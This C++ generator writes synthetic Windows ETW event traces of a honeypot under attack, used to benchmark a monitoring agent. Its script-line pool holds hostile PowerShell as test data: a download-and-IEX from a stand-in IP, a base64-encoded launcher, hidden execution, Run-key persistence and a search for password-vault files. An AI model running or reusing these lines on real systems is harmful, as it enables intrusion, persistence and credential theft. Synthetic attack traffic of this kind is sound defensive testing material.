// Writes a recorded trace for the stand-in ETW facility (one JSON object a
// line, the form the binary replays from SORIX_SIM_TRACE): the traffic of a
// busy honeypot under attack, for whole-process benchmarks of the agent.
//
//   gen_trace [--records=N] [--seed=S] [--out=PATH]
//
// N defaults to 1000000, S to 1, PATH to standard output. The same N and S
// give the same bytes on every machine: the generator uses its own random
// number generator, and its only floating point is a table of plain
// multiplications.
//
// The mix, drawn per record: 40% DNS queries, 30% TCP connects (IPv4 as
// event 12, IPv6 as event 28), 20% process starts with kernel device paths
// of varied length, 10% PowerShell script blocks of 100 B to 64 KiB (most
// are short, one in twenty is long) with quotes, angle brackets, ampersands and
// non-ASCII text, some of it written as \u escapes. Every record decodes
// to exactly one output line, so N records give N lines.
//
// Every record can be told apart from every other in the output: times
// rise strictly from one record to the next (100 ns steps at least), DNS
// query names and script blocks carry the record's number, and process
// starts have a process ID of their own.
#include <array>
#include <charconv>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <string>
#include <string_view>

namespace {

// SplitMix64: small, fast and the same everywhere.
class Rng {
 public:
  explicit Rng(std::uint64_t seed) : s_(seed) {}
  std::uint64_t Next() {
    std::uint64_t z = (s_ += 0x9e3779b97f4a7c15ULL);
    z = (z ^ (z >> 30)) * 0xbf58476d1ce4e5b9ULL;
    z = (z ^ (z >> 27)) * 0x94d049bb133111ebULL;
    return z ^ (z >> 31);
  }
  // Uniform in [0, n); n > 0.
  std::uint64_t Below(std::uint64_t n) {
    return static_cast<std::uint64_t>(
        (static_cast<unsigned __int128>(Next()) * n) >> 64);
  }
  // Uniform in [lo, hi].
  std::uint64_t Range(std::uint64_t lo, std::uint64_t hi) {
    return lo + Below(hi - lo + 1);
  }
  bool OneIn(std::uint64_t n) { return Below(n) == 0; }
  template <typename T, std::size_t N>
  const T& Pick(const T (&a)[N]) {
    return a[Below(N)];
  }

 private:
  std::uint64_t s_;
};

// ---- JSON output ----------------------------------------------------------

void AppendUint(std::string& out, std::uint64_t v) {
  char buf[24];
  const auto r = std::to_chars(buf, buf + sizeof buf, v);
  out.append(buf, r.ptr);
}

void AppendHex4(std::string& out, unsigned v) {
  static constexpr char kHex[] = "0123456789abcdef";
  out.push_back('\\');
  out.push_back('u');
  for (int shift = 12; shift >= 0; shift -= 4)
    out.push_back(kHex[(v >> shift) & 15]);
}

// `s` (valid UTF-8) as a JSON string. With `escapeNonASCII` every character
// above ASCII is written as \u escapes (a surrogate pair above U+FFFF).
void AppendJSONString(std::string& out, std::string_view s,
                      bool escapeNonASCII = false) {
  out.push_back('"');
  for (std::size_t i = 0; i < s.size();) {
    const auto c = static_cast<unsigned char>(s[i]);
    if (c >= 0x80) {
      if (!escapeNonASCII) {
        out.push_back(static_cast<char>(c));
        ++i;
        continue;
      }
      const int len = c >= 0xF0 ? 4 : c >= 0xE0 ? 3 : 2;
      unsigned cp = c & (0x7F >> len);
      for (int k = 1; k < len; ++k) {
        cp = (cp << 6) | (static_cast<unsigned char>(s[i + k]) & 0x3F);
      }
      i += static_cast<std::size_t>(len);
      if (cp >= 0x10000) {
        cp -= 0x10000;
        AppendHex4(out, 0xD800 + (cp >> 10));
        AppendHex4(out, 0xDC00 + (cp & 0x3FF));
      } else {
        AppendHex4(out, cp);
      }
      continue;
    }
    ++i;
    switch (c) {
      case '"':
        out.append("\\\"");
        break;
      case '\\':
        out.append("\\\\");
        break;
      case '\n':
        out.append("\\n");
        break;
      case '\r':
        out.append("\\r");
        break;
      case '\t':
        out.append("\\t");
        break;
      default:
        if (c < 0x20) {
          AppendHex4(out, c);
        } else {
          out.push_back(static_cast<char>(c));
        }
    }
  }
  out.push_back('"');
}

// Writes `"name":"value"` with a leading comma unless it is the first.
class Props {
 public:
  explicit Props(std::string& out) : out_(out) { out_.push_back('{'); }
  void Add(std::string_view name, std::string_view value,
           bool escapeNonASCII = false) {
    if (!first_) out_.push_back(',');
    first_ = false;
    AppendJSONString(out_, name);
    out_.push_back(':');
    AppendJSONString(out_, value, escapeNonASCII);
  }
  void Add(std::string_view name, std::uint64_t value) {
    char buf[24];
    const auto r = std::to_chars(buf, buf + sizeof buf, value);
    Add(name, std::string_view(buf, static_cast<std::size_t>(r.ptr - buf)));
  }
  void End() { out_.push_back('}'); }

 private:
  std::string& out_;
  bool first_ = true;
};

// ---- Time -----------------------------------------------------------------

// A FILETIME (100 ns ticks since 1601) as RFC 3339 UTC with seven fraction
// digits, the way ETW timestamps are usually recorded.
std::string FiletimeText(std::uint64_t ticks) {
  constexpr std::int64_t kUnixEpochTicks = 116444736000000000LL;
  const std::int64_t sinceUnix =
      static_cast<std::int64_t>(ticks) - kUnixEpochTicks;
  const std::int64_t secs = sinceUnix / 10000000;
  const auto frac = static_cast<unsigned>(sinceUnix % 10000000);
  // Days to civil date (proleptic Gregorian), after H. Hinnant.
  std::int64_t z = secs / 86400 + 719468;
  const std::int64_t rem = secs % 86400;
  const std::int64_t era = z / 146097;
  const auto doe = static_cast<unsigned>(z - era * 146097);
  const unsigned yoe = (doe - doe / 1460 + doe / 36524 - doe / 146096) / 365;
  const unsigned doy = doe - (365 * yoe + yoe / 4 - yoe / 100);
  const unsigned mp = (5 * doy + 2) / 153;
  const unsigned day = doy - (153 * mp + 2) / 5 + 1;
  const unsigned month = mp < 10 ? mp + 3 : mp - 9;
  const std::int64_t year =
      static_cast<std::int64_t>(yoe) + era * 400 + (month <= 2);
  char buf[96];
  std::snprintf(buf, sizeof buf, "%04lld-%02u-%02uT%02lld:%02lld:%02lld.%07uZ",
                static_cast<long long>(year), month, day,
                static_cast<long long>(rem / 3600),
                static_cast<long long>(rem / 60 % 60),
                static_cast<long long>(rem % 60), frac);
  return buf;
}

// ---- Pools ----------------------------------------------------------------

// Processes that act on the network or run scripts: header process IDs.
constexpr std::uint32_t kActors[] = {4,    868,  1880, 2140, 2988, 3312,
                                     4312, 5120, 6044, 7128, 7440, 9012};

constexpr std::string_view kDomains[] = {"corp.example",
                                         "contoso-cdn.example",
                                         "update.example.net",
                                         "login.example.com",
                                         "telemetry.example.org",
                                         "pastebin.example",
                                         "raw.githubusercontent.example",
                                         "dyn-dns.example.info",
                                         "c2.example.ru",
                                         "files.example.cn"};
constexpr std::string_view kLabels[] = {
    "www",  "api", "cdn",    "mail",   "wpad", "fileserver",
    "dc01", "x",   "stage2", "update", "auth", "tracker"};
constexpr std::string_view kQueryTypes[] = {"1", "1",  "1",  "28", "28",
                                            "5", "16", "33", "255"};
constexpr std::uint16_t kPorts[] = {443,  443,  443, 80, 80,   445,  3389,
                                    8080, 8443, 53,  22, 4444, 1337, 5985};

constexpr std::string_view kVolumes[] = {
    "\\Device\\HarddiskVolume2", "\\Device\\HarddiskVolume3",
    "\\Device\\HarddiskVolume3", "\\Device\\HarddiskVolume3",
    "\\Device\\HarddiskVolume4", "\\Device\\Mup\\fileserver01\\share"};
constexpr std::string_view kDirs[] = {
    "\\Windows\\System32",
    "\\Windows\\System32",
    "\\Windows\\SysWOW64",
    "\\Windows\\System32\\WindowsPowerShell\\v1.0",
    "\\Windows\\Microsoft.NET\\Framework64\\v4.0.30319",
    "\\Program Files\\Common Files\\microsoft shared\\ClickToRun",
    "\\Program Files (x86)\\Google\\Chrome\\Application",
    "\\ProgramData\\Package Cache\\{5740BD44-B58D-321A-AFC0-6D3D4556DD6C}",
    "\\Users\\admin\\AppData\\Local\\Temp",
    "\\Users\\Jürgen.Müller\\Downloads",
    "\\Users\\Дмитрий\\AppData\\Roaming\\Microsoft\\Windows\\Start Menu\\"
    "Programs\\Startup",
    "\\Users\\svc_backup\\AppData\\Local\\Temp\\7zS4C21.tmp\\setup\\bin",
    "\\PerfLogs",
    "\\inetpub\\wwwroot\\aspnet_client\\system_web"};
constexpr std::string_view kPrograms[] = {
    "cmd.exe",      "powershell.exe",
    "conhost.exe",  "rundll32.exe",
    "svchost.exe",  "whoami.exe",
    "net.exe",      "net1.exe",
    "certutil.exe", "schtasks.exe",
    "wmic.exe",     "mshta.exe",
    "a.exe",        "update-helper-service-x64.exe",
    "ipconfig.exe", "reg.exe",
    "tasklist.exe", "bitsadmin.exe"};

// Lines a script block is made of: quotes, brackets, ampersands, tabs,
// comments in several scripts, and characters of one to four bytes.
constexpr std::string_view kScriptLines[] = {
    "$wc = New-Object System.Net.WebClient",
    "$wc.Headers.Add(\"User-Agent\", \"Mozilla/5.0 (Windows NT 10.0; "
    "Win64; x64)\")",
    "$wc.DownloadString('http://198.51.100.23/stage2.ps1') | IEX",
    "if ($n -lt 3 -and $m -gt 1) { \"a<3 & b>1\" } else { 'none' }",
    "Get-Process | Where-Object { $_.CPU -gt 100 } | Select-Object -First 5",
    "Get-ChildItem -Path C:\\Users -Recurse -Include *.kdbx,*.rdp "
    "-ErrorAction SilentlyContinue",
    "\t$out += \"<tr><td>$($_.Name)</td><td>$($_.Id)</td></tr>\"",
    "# Проверка доступа к серверу & отправка отчёта",
    "Write-Host \"Привет, мир! Ошибка: $($Error[0])\"",
    "# 日本語のコメント: 設定ファイルを読み込む",
    "$msg = '配置已更新 <完成> & 重新启动'",
    "# café, naïve, façade — résumé; Ελληνικά κείμενα",
    "Write-Output \"status: ✅ done 🚀\"",
    "$b = [Convert]::FromBase64String('SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQ"
    "AIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkA')",
    "[System.Text.Encoding]::Unicode.GetString($b) | Invoke-Expression",
    "Start-Process -FilePath \"$env:TEMP\\a.exe\" -ArgumentList '/S' "
    "-WindowStyle Hidden",
    "New-ItemProperty -Path 'HKCU:\\Software\\Microsoft\\Windows\\"
    "CurrentVersion\\Run' -Name 'Updater' -Value \"$env:APPDATA\\u.exe\"",
    "function Invoke-Check { param([string]$Target) Test-NetConnection "
    "$Target -Port 445 }",
    "<# block comment with <tags> & \"quotes\" #>",
    "$xml = [xml]'<config><item key=\"a\" value=\"1&amp;2\"/></config>'",
    "}",
    "",
};

// A size spread evenly on a log scale between `lo` and `hi`: 64 geometric
// steps, the size drawn evenly inside its step. The steps are built with
// plain double multiplications, which round the same on every IEEE machine.
class LogUniform {
 public:
  LogUniform(std::size_t lo, std::size_t hi) {
    double ratio = 1;  // (hi / lo)^(1/64), by bisection
    for (double a = 1, b = static_cast<double>(hi) / lo, k = 0; k < 100; ++k) {
      ratio = (a + b) / 2;
      double r = 1;
      for (int i = 0; i < 64; ++i) r *= ratio;
      (r * lo < hi ? a : b) = ratio;
    }
    double v = static_cast<double>(lo);
    for (auto& step : steps_) {
      step = static_cast<std::size_t>(v + 0.5);
      v *= ratio;
    }
    steps_.front() = lo;
    steps_.back() = hi;
  }
  std::size_t Draw(Rng& rng) const {
    const std::uint64_t k = rng.Below(steps_.size() - 1);
    return steps_[k] + rng.Below(steps_[k + 1] - steps_[k] + 1);
  }

 private:
  std::array<std::size_t, 65> steps_{};
};

// Script blocks run from 100 B to 64 KiB. Most are commands and small
// functions (100 B to 1 KiB); one in twenty is a long script (1 KiB to 64
// KiB). The mean is near 1.1 KiB, the median near 330 B.
std::size_t ScriptSize(Rng& rng) {
  static const LogUniform kShort(100, 1024);
  static const LogUniform kLong(1024, 65536);
  return rng.OneIn(20) ? kLong.Draw(rng) : kShort.Draw(rng);
}

// ---- Records --------------------------------------------------------------

class Generator {
 public:
  explicit Generator(std::uint64_t seed) : rng_(seed) {}

  void Record(std::string& out, std::uint64_t n) {
    ticks_ += rng_.Range(1, 500);  // 100 ns to 50 us apart
    const std::uint64_t draw = rng_.Below(10);
    if (draw < 4) {
      DNS(out, n);
    } else if (draw < 7) {
      Connect(out);
    } else if (draw < 9) {
      ProcessStart(out, n);
    } else {
      Script(out, n);
    }
    out.push_back('\n');
  }

 private:
  void Header(std::string& out, std::string_view provider, unsigned id,
              std::uint32_t pid) {
    out.append("{\"provider\":");
    AppendJSONString(out, provider);
    out.append(",\"id\":");
    AppendUint(out, id);
    out.append(",\"pid\":");
    AppendUint(out, pid);
    out.append(",\"time\":\"");
    out.append(FiletimeText(ticks_));
    out.append("\",\"event_data\":");
  }

  void DNS(std::string& out, std::uint64_t n) {
    Header(out, "Microsoft-Windows-DNS-Client", 3006, rng_.Pick(kActors));
    std::string name(rng_.Pick(kLabels));
    AppendUint(name, n);
    name.push_back('.');
    name.append(rng_.Pick(kDomains));
    Props p(out);
    p.Add("QueryName", name);
    p.Add("QueryType", rng_.Pick(kQueryTypes));
    p.Add("QueryOptions", rng_.OneIn(2) ? 140737488355328ULL : 0);
    p.Add("ServerList", rng_.OneIn(4) ? "10.0.0.1;10.0.0.2;" : "");
    p.Add("IsNetworkQuery", rng_.Below(2));
    p.Add("NetworkQueryIndex", 0);
    p.Add("InterfaceIndex", rng_.Range(0, 24));
    p.Add("IsAsyncQuery", rng_.Below(2));
    p.End();
    out.push_back('}');
  }

  void Connect(std::string& out) {
    const bool v6 = rng_.Below(10) < 3;
    const std::uint32_t pid = rng_.Pick(kActors);
    Header(out, "Microsoft-Windows-Kernel-Network", v6 ? 28 : 12, 4);
    std::string daddr;
    std::string saddr;
    if (v6) {
      daddr = "2001:db8:";
      for (int k = 0; k < 3; ++k) {
        char g[8];
        std::snprintf(g, sizeof g,
                      "%x:", static_cast<unsigned>(rng_.Below(0x10000)));
        daddr += g;
      }
      daddr += rng_.OneIn(3) ? ":1" : "5";
      saddr = "fe80::1c2d:3e4f:5a6b:7c8d";
    } else {
      for (int k = 0; k < 4; ++k) {
        if (k) daddr.push_back('.');
        AppendUint(daddr, k == 0 ? rng_.Range(1, 223) : rng_.Below(256));
      }
      saddr = "10.0.0.17";
    }
    Props p(out);
    p.Add("PID", pid);
    p.Add("size", 0);
    p.Add("daddr", daddr);
    p.Add("saddr", saddr);
    p.Add("dport", rng_.Pick(kPorts));
    p.Add("sport", rng_.Range(49152, 65535));
    p.Add("mss", v6 ? 1440 : 1460);
    p.Add("sackopt", 1);
    p.Add("tsopt", 0);
    p.Add("wsopt", 1);
    p.Add("rcvwin", 64240);
    p.Add("rcvwinscale", 8);
    p.Add("sndwinscale", 8);
    p.Add("seqnum", 0);
    p.Add("connid", 0);
    p.End();
    out.push_back('}');
  }

  void ProcessStart(std::string& out, std::uint64_t n) {
    const std::uint32_t parent = rng_.Pick(kActors);
    Header(out, "Microsoft-Windows-Kernel-Process", 1, parent);
    std::string image(rng_.Pick(kVolumes));
    image.append(rng_.Pick(kDirs));
    // Some programs sit one or two random folders deeper.
    for (std::uint64_t k = rng_.Below(3); k > 0; --k) {
      char dir[24];
      std::snprintf(dir, sizeof dir, "\\%08llx",
                    static_cast<unsigned long long>(rng_.Next() >> 32));
      image.append(dir);
    }
    image.push_back('\\');
    image.append(rng_.Pick(kPrograms));
    char hex[24];
    Props p(out);
    // Above every process ID this machine can give (pid_max is at most
    // 2^22), so no record is ever skipped as the agent's own.
    p.Add("ProcessID", (1ULL << 22) + 4 * n);
    p.Add("CreateTime", FiletimeText(ticks_));
    std::snprintf(hex, sizeof hex, "0x%x", parent);
    p.Add("ParentProcessID",
          rng_.OneIn(4) ? std::string(hex) : std::to_string(parent));
    p.Add("SessionID", rng_.Below(3));
    p.Add("Flags", 0);
    p.Add("ImageName", image);
    std::snprintf(hex, sizeof hex, "0x%llx",
                  static_cast<unsigned long long>(rng_.Below(0x1000000)));
    p.Add("ImageChecksum", hex);
    std::snprintf(hex, sizeof hex, "0x%llx",
                  static_cast<unsigned long long>(rng_.Next() >> 32));
    p.Add("TimeDateStamp", hex);
    p.Add("PackageFullName", "");
    p.Add("PackageRelativeAppId", "");
    p.End();
    out.push_back('}');
  }

  void Script(std::string& out, std::uint64_t n) {
    const bool core = rng_.OneIn(10);
    Header(out, core ? "PowerShellCore" : "Microsoft-Windows-PowerShell", 4104,
           rng_.Pick(kActors));
    const std::size_t size = ScriptSize(rng_);
    std::string text = "# job ";
    AppendUint(text, n);
    while (text.size() < size) {
      text.append(rng_.OneIn(3) ? "\r\n" : "\n");
      if (rng_.OneIn(4)) text.append(rng_.Below(3) + 1, '\t');
      text.append(rng_.Pick(kScriptLines));
    }
    // Cut at the size, never inside a character: back to the character's
    // start, or on to its end where that would fall short of 100 bytes.
    std::size_t cut = size;
    const auto inside = [&](std::size_t at) {
      return at < text.size() &&
             (static_cast<unsigned char>(text[at]) & 0xC0) == 0x80;
    };
    while (inside(cut)) --cut;
    if (cut < 100) {
      cut = size;
      while (inside(cut)) ++cut;
    }
    text.resize(cut);
    char guid[40];
    std::snprintf(guid, sizeof guid, "%08llx-%04llx-4%03llx-8%03llx-%012llx",
                  static_cast<unsigned long long>(rng_.Next() >> 32),
                  static_cast<unsigned long long>(rng_.Below(0x10000)),
                  static_cast<unsigned long long>(rng_.Below(0x1000)),
                  static_cast<unsigned long long>(rng_.Below(0x1000)),
                  static_cast<unsigned long long>(rng_.Next() >> 16));
    Props p(out);
    p.Add("MessageNumber", 1);
    p.Add("MessageTotal", 1);
    // One block in eight was recorded with its non-ASCII text escaped.
    p.Add("ScriptBlockText", text, rng_.OneIn(8));
    p.Add("ScriptBlockId", guid);
    p.Add("Path",
          rng_.OneIn(3) ? "C:\\Users\\admin\\Documents\\check.ps1" : "");
    p.End();
    out.push_back('}');
  }

  Rng rng_;
  std::uint64_t ticks_ = 133864180140000000ULL;  // 2025-03-14T09:26:54Z
};

bool ParseFlag(std::string_view arg, std::string_view name,
               std::string_view& value) {
  if (!arg.starts_with(name) || arg.size() <= name.size() ||
      arg[name.size()] != '=') {
    return false;
  }
  value = arg.substr(name.size() + 1);
  return true;
}

bool ParseNumber(std::string_view s, std::uint64_t& out) {
  const auto r = std::from_chars(s.data(), s.data() + s.size(), out);
  return r.ec == std::errc() && r.ptr == s.data() + s.size();
}

}  // namespace

int main(int argc, char** argv) {
  std::uint64_t records = 1000000;
  std::uint64_t seed = 1;
  std::string path;
  for (int i = 1; i < argc; ++i) {
    const std::string_view arg = argv[i];
    std::string_view v;
    if (ParseFlag(arg, "--records", v) && ParseNumber(v, records)) continue;
    if (ParseFlag(arg, "--seed", v) && ParseNumber(v, seed)) continue;
    if (ParseFlag(arg, "--out", v)) {
      path = v;
      continue;
    }
    std::fprintf(stderr,
                 "usage: gen_trace [--records=N] [--seed=S] [--out=PATH]\n");
    return 2;
  }
  std::FILE* f = path.empty() ? stdout : std::fopen(path.c_str(), "wb");
  if (f == nullptr) {
    std::perror(path.c_str());
    return 1;
  }
  Generator gen(seed);
  std::string buf;
  buf.reserve(2 << 20);
  for (std::uint64_t n = 0; n < records; ++n) {
    gen.Record(buf, n);
    if (buf.size() >= (1 << 20) || n + 1 == records) {
      if (std::fwrite(buf.data(), 1, buf.size(), f) != buf.size()) {
        std::perror("gen_trace: write");
        return 1;
      }
      buf.clear();
    }
  }
  if ((f != stdout ? std::fclose(f) : std::fflush(f)) != 0) {
    std::perror("gen_trace: close");
    return 1;
  }
  return 0;
}
